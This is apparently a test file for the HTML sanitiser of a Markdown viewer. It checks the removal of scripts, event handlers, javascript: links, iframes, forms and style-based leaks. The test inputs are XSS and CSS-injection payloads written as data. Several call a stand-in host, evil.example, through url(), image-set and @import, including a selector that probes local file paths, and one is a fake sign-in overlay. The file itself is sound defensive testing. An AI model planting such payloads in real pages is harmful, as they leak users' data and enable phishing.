// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { sanitizeHtml, sanitizeToFragment } from "../src/viewers/sanitize";

describe("sanitising rendered Markdown", () => {
  it.each([
    ["<p>a</p><script>alert(1)</script>", "<p>a</p>"],
    ['<img src="x.png" onerror="alert(1)" alt="x">', '<img src="x.png" alt="x">'],
    ['<a href="javascript:alert(1)">go</a>', "<a>go</a>"],
    ['<a href=" JaVaScRiPt:alert(1)">go</a>', "<a>go</a>"],
    ['<div onclick="x()" onmouseover="y()">t</div>', "<div>t</div>"],
    ['<iframe src="https://example.org"></iframe><p>k</p>', "<p>k</p>"],
    ['<object data="x.swf"></object><embed src="y">', ""],
    ['<svg><script>alert(1)</script><circle r="1"/></svg>', '<svg><circle r="1"></circle></svg>'],
    ['<form action="https://evil"><input name="q"></form>', "<input>"],
    ['<base href="https://evil/">', ""],
  ])("cleans %j", (dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it("keeps the markup a Markdown document is made of, heading ids included", () => {
    const html =
      '<h2 id="images">Images</h2><h3 id="forms">Forms</h3><p><strong>b</strong> <em>i</em> <del>d</del> <code>c</code></p>' +
      '<table><thead><tr><th style="text-align: right">h</th></tr></thead><tbody><tr><td style="text-align: right">1</td></tr></tbody></table>' +
      '<ul><li><input disabled="" type="checkbox"> task</li></ul><pre><code class="language-rs">fn</code></pre>' +
      '<sup class="footnote-reference"><a href="#n1">1</a></sup><div class="footnote-definition" id="n1"><sup class="footnote-definition-label">1</sup></div>' +
      '<a href="other.md" title="t">l</a><a name="old-anchor"></a><img src="a.png" alt="a" title="t"><details><summary>s</summary>x</details>';
    expect(sanitizeHtml(html)).toBe(html);
  });

  it("answers a fragment with the same cleaning", () => {
    const frag = sanitizeToFragment('<h1 id="t">T</h1><script>x()</script><p onclick="y()">p</p>');
    const div = document.createElement("div");
    div.append(frag);
    expect(div.innerHTML).toBe('<h1 id="t">T</h1><p>p</p>');
  });
});

describe("keeping a document's styles inside the document", () => {
  it.each([
    ["<style>body{display:none}</style><p>x</p>", "<p>x</p>"],
    ['<svg><style>*{fill:red}</style><circle r="1"/></svg>', '<svg><circle r="1"></circle></svg>'],
    // The attribute-selector leak: one remote fetch per matching path in the app's tree.
    [
      '<style>[data-path^="/home/ana/secret"]{background:url(https://evil.example/hit)}</style><p>y</p>',
      "<p>y</p>",
    ],
    [
      '<p style="color: red; background: url(https://evil.example/p)">z</p>',
      '<p style="color: red">z</p>',
    ],
    ["<p style=\"background-image:image-set('https://evil.example/p' 1x)\">z</p>", "<p>z</p>"],
    ['<p style="background:\\75rl(https://evil.example/p)">z</p>', "<p>z</p>"],
    ["<p style=\"@import 'https://evil.example/s.css'\">z</p>", "<p>z</p>"],
    [
      '<div style="position:fixed; inset:0; z-index:99999; background:white">Sign in</div>',
      '<div style="inset:0; z-index:99999; background:white">Sign in</div>',
    ],
    [
      '<div style="position: relative; top: 2px">r</div>',
      '<div style="position: relative; top: 2px">r</div>',
    ],
    ['<p style="width: 50%">w</p>', '<p style="width: 50%">w</p>'],
  ])("cleans %j", (dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it("leaves the page outside the document as it was", () => {
    const outside = document.createElement("nav");
    outside.dataset.path = "/home/ana/secret.md";
    outside.textContent = "tree";
    document.body.append(outside);
    const body = document.createElement("article");
    body.append(
      sanitizeToFragment(
        "<style>body, nav{display:none !important} [data-path]{color:rgb(1, 2, 3)}</style>" +
          '<div style="position:fixed;top:0;left:0">fake</div><p>text</p>',
      ),
    );
    document.body.append(body);
    try {
      expect(document.querySelector("style")).toBeNull();
      expect(getComputedStyle(document.body).display).not.toBe("none");
      expect(getComputedStyle(outside).display).not.toBe("none");
      expect(getComputedStyle(outside).color).not.toBe("rgb(1, 2, 3)");
      expect(getComputedStyle(body.querySelector("div")!).position).not.toBe("fixed");
      expect(body.textContent).toBe("faketext");
    } finally {
      outside.remove();
      body.remove();
    }
  });
});
